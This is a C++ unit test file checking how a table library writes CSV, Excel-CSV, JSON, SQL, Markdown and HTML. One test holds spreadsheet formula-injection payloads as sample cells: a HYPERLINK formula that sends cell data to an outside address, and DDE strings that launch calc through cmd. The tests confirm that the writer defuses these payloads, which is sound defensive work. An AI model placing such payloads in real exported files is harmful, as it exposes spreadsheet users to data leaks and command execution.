#include <gtest/gtest.h>

#include <string>

#include "core/error.h"
#include "table/table_io.h"

namespace yelto {
namespace {

std::string render(const Table& table, std::string_view format, std::string_view name = "data") {
    try {
        return TableIO::render(table, format, name);
    } catch (const YeltoError& e) {
        return "error: " + e.message();
    }
}

TEST(TableWrite, Delimited) {
    const Table table({"a", "b"}, {{"x,\"y\nz", ""}, {"only, comma", " =1 "}});
    EXPECT_EQ(render(table, "csv"), "a,b\n\"x,\"\"y\nz\",\n\"only, comma\", =1 ");
    EXPECT_EQ(render(table, "tsv"), "a\tb\n\"x,\"\"y\nz\"\t\nonly, comma\t =1 ");
    EXPECT_EQ(render(table, "semicolon"), "a;b\n\"x,\"\"y\nz\";\nonly, comma; =1 ");
    EXPECT_EQ(render(table, "excel-csv"), "\xEF\xBB\xBF" "a,b\r\n\"x,\"\"y\nz\",\r\n\"only, comma\", =1 ");
    const Table single({"h"}, {{""}, {"v"}});
    EXPECT_EQ(render(single, "csv"), "h\n\"\"\nv");
    EXPECT_EQ(render(single, "tsv"), "h\n\"\"\nv");
    EXPECT_EQ(render(Table({"h", "i"}, {}), "CSV"), "h,i");
}

TEST(TableWrite, DelimitedRoundTrip) {
    const Table table({"a", "b", "c"}, {{"\"q\"", "1\r\n2", ""}, {"", "", ""}, {"x;y", "\t", " "}});
    for (std::string_view format : {"csv", "tsv", "semicolon"})
        EXPECT_EQ(TableIO::parse(TableIO::render(table, format), format), table) << format;
    // Excel CSV gives back every cell but the one a spreadsheet would run (a leading tab).
    const Table guarded({"a", "b", "c"}, {{"\"q\"", "1\r\n2", ""}, {"", "", ""}, {"x;y", "'\t", " "}});
    EXPECT_EQ(TableIO::parse(TableIO::render(table, "excel-csv"), "excel-csv"), guarded);
}

TEST(TableWrite, ExcelCSVDefusesCellsASpreadsheetWouldRun) {
    const struct {
        const char* why;
        std::string cell;
        std::string written;
    } cases[] = {
        {"a formula reaching out", "=HYPERLINK(\"http://192.0.2.1/x?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://192.0.2.1/x?\"\"&A1,\"\"click\"\")\""},
        {"DDE through a plus", "+cmd|calc", "'+cmd|calc"},
        {"a minus that is no number", "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
        {"an at sign", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"a leading tab", "\t=1", "'\t=1"},
        {"a leading CR", "\r=1", "\"'\r=1\""},
        {"a negative number stays", "-5", "-5"},
        {"a negative decimal stays", "-1,234.5", "\"-1,234.5\""},
        {"a signed whole number stays", "+42", "+42"},
        {"a +82 phone number stays", "+82 10-1234-5678", "+82 10-1234-5678"},
        {"an equals sign inside stays", "a=b", "a=b"},
    };
    for (const auto& c : cases) {
        const Table table({"h"}, {{c.cell}});
        EXPECT_EQ(render(table, "excel-csv"), "\xEF\xBB\xBFh\r\n" + c.written) << c.why;
        // Only the file Excel opens is changed.
        EXPECT_EQ(TableIO::parse(render(table, "csv"), "csv"), table) << c.why;
    }
    EXPECT_EQ(render(Table({"=cmd"}, {}), "excel-csv"), "\xEF\xBB\xBF'=cmd");
}

TEST(TableWrite, CodesKeepTheirDigitsInEveryTypedWriter) {
    const Table table = TableIO::parse("name,phone,postcode,bizno\nkim,01012345678,06236,0123456789\n", "csv");
    EXPECT_EQ(render(table, "json"),
              R"([{"name":"kim","phone":"01012345678","postcode":"06236","bizno":"0123456789"}])");
    EXPECT_EQ(render(table, "ndjson"), R"({"name":"kim","phone":"01012345678","postcode":"06236","bizno":"0123456789"})");
    EXPECT_EQ(render(table, "sql"),
              R"(CREATE TABLE "data" ("name" TEXT, "phone" TEXT, "postcode" TEXT, "bizno" TEXT);)"
              "\n"
              R"(INSERT INTO "data" VALUES ('kim', '01012345678', '06236', '0123456789');)");
    EXPECT_NE(render(table, "html").find("<td>06236</td><td>0123456789</td>"), std::string::npos);
    EXPECT_NE(render(table, "markdown").find("| 06236    | 0123456789 |"), std::string::npos);

    const struct {
        const char* why;
        std::vector<std::string> cells;
        std::string json;
    } columns[] = {
        {"one zipcode with a leading zero makes the column a code", {"00501", "10001", "90210"},
         R"([{"z":"00501"},{"z":"10001"},{"z":"90210"}])"},
        {"a zero alone is a number", {"0", "12", "7"}, R"([{"z":0},{"z":12},{"z":7}])"},
        {"decimals below one are numbers", {"0.5", "1.25"}, R"([{"z":0.5},{"z":1.25}])"},
    };
    for (const auto& c : columns) {
        std::vector<TableRow> rows;
        for (const std::string& cell : c.cells) rows.push_back({cell});
        EXPECT_EQ(render(Table({"z"}, rows), "json"), c.json) << c.why;
    }
}

TEST(TableWrite, Markdown) {
    EXPECT_EQ(render(Table({"id", "name"}, {{"7", "Kim"}}), "markdown"),
              "| id  | name |\n| --- | ---- |\n| 7   | Kim  |");
    EXPECT_EQ(render(Table({"지역", "a|b"}, {{"서울특별시", "&lt;\\"}, {"x\ny", ""}}), "md"),
              "| 지역     | a\\|b       |\n"
              "| ------ | ---------- |\n"
              "| 서울특별시  | &amp;lt;\\\\ |\n"
              "| x<br>y |            |");  // widths count characters: 서울특별시 is five
    const Table back = TableIO::parse(render(Table({"a|b", "c\\d"}, {{"x\ny", "&lt;"}}), "md"), "md");
    EXPECT_EQ(back, Table({"a|b", "c\\d"}, {{"x\ny", "&lt;"}}));
}

TEST(TableWrite, HTML) {
    EXPECT_EQ(render(Table({"a"}, {{"\"it's\" <b> & c\n"}}), "HTML"),
              "<table><thead><tr><th>a</th></tr></thead><tbody><tr><td>&quot;it's&quot; &lt;b&gt; &amp; c\n"
              "</td></tr></tbody></table>");
    EXPECT_EQ(render(Table({"a"}, {}), "html"), "<table><thead><tr><th>a</th></tr></thead><tbody></tbody></table>");
}

TEST(TableWrite, JSON) {
    const Table table({"", "", "rate", "ok", "s"},
                      {{"a/b", "1", "25%", "yes", "007"}, {"", "2", "12.5%", "no", "x"}});
    // yes/no are the data's words: they stay text unless cleaning normalised them.
    EXPECT_EQ(render(table, "json"),
              R"([{"col1":"a\/b","col2":1,"rate":0.25,"ok":"yes","s":"007"},)"
              R"({"col1":"","col2":2,"rate":0.125,"ok":"no","s":"x"}])");
    // A column is one type over all its cells: one cell that is no number makes it text.
    EXPECT_EQ(render(Table({"n"}, {{"1,200"}, {"2"}, {"3.5"}, {"4"}, {"n/a"}}), "json"),
              R"([{"n":"1,200"},{"n":"2"},{"n":"3.5"},{"n":"4"},{"n":"n\/a"}])");
    const struct {
        const char* why;
        Table table;
        const char* json;
    } typed[] = {
        {"normalised booleans, and a blank that holds no value",
         Table({"ok", "n"}, {{"true", "1"}, {"false", ""}, {"", "3"}}),
         R"([{"ok":true,"n":1},{"ok":false,"n":null},{"ok":null,"n":3}])"},
        {"x and blanks are a memo, not false", Table({"memo"}, {{"note, with comma"}, {"x"}, {""}, {"x"}}),
         R"([{"memo":"note, with comma"},{"memo":"x"},{"memo":""},{"memo":"x"}])"},
        {"Y/N and 예/아니오 stay text", Table({"a", "b"}, {{"Y", "예"}, {"N", "아니오"}, {"Y", "예"}}),
         R"([{"a":"Y","b":"예"},{"a":"N","b":"아니오"},{"a":"Y","b":"예"}])"},
        {"0/1 under a yes/no name are numbers", Table({"is_active"}, {{"0"}, {"1"}, {"1"}}),
         R"([{"is_active":0},{"is_active":1},{"is_active":1}])"},
    };
    for (const auto& c : typed) EXPECT_EQ(render(c.table, "json"), c.json) << c.why;
    EXPECT_EQ(render(Table({"a"}, {{"1"}, {"2"}}), "jsonl"), "{\"a\":1}\n{\"a\":2}");
    EXPECT_EQ(render(Table({"a"}, {}), "json"), "[]");
    EXPECT_EQ(render(Table({"a"}, {}), "ndjson"), "");
    EXPECT_EQ(render(Table({"t"}, {{"tab\there \"q\" \x01 é"}}), "json"), "[{\"t\":\"tab\\there \\\"q\\\" \\u0001 é\"}]");
    // Big integers keep every digit; numbers never take an exponent.
    EXPECT_EQ(render(Table({"v"}, {{"123456789012345678901234567890"}, {"0.000000001"}}), "json"),
              R"([{"v":123456789012345678901234567890},{"v":0.000000001}])");
}

TEST(TableWrite, SQL) {
    EXPECT_EQ(render(Table({"id", "name"}, {{"1", "O'Brien"}}), "sql"),
              "CREATE TABLE \"data\" (\"id\" INTEGER, \"name\" TEXT);\nINSERT INTO \"data\" VALUES (1, 'O''Brien');");
    EXPECT_EQ(render(Table({"a\"b", "d", "f", "t", "n"}, {{"", "2024-01-05", "yes", "2024-01-05 10:30", "1.5"},
                                                         {" ", "2024-01-06", "no", "2024-01-05 11:30", "x"}}),
                     "SQL", "my \"t\""),
              "CREATE TABLE \"my \"\"t\"\"\" (\"a\"\"b\" TEXT, \"d\" DATE, \"f\" TEXT, \"t\" TIMESTAMP, \"n\" TEXT);\n"
              "INSERT INTO \"my \"\"t\"\"\" VALUES (NULL, '2024-01-05', 'yes', '2024-01-05 10:30', '1.5');\n"
              "INSERT INTO \"my \"\"t\"\"\" VALUES (' ', '2024-01-06', 'no', '2024-01-05 11:30', 'x');");
    EXPECT_EQ(render(Table({"f"}, {{"true"}, {"false"}}), "sql"),
              "CREATE TABLE \"data\" (\"f\" BOOLEAN);\nINSERT INTO \"data\" VALUES (true);\n"
              "INSERT INTO \"data\" VALUES (false);");
    EXPECT_EQ(render(Table({"x"}, {}), "sql"), "CREATE TABLE \"data\" (\"x\" TEXT);");
}

TEST(TableWrite, UnknownFormats) {
    for (std::string_view format : {"pipe", "semicolon-csv", "fwf", "", "xlsx"})
        EXPECT_EQ(render(Table({"a"}, {}), format), "error: 지원하지 않는 출력 형식입니다.") << format;
}

}  // namespace
}  // namespace yelto
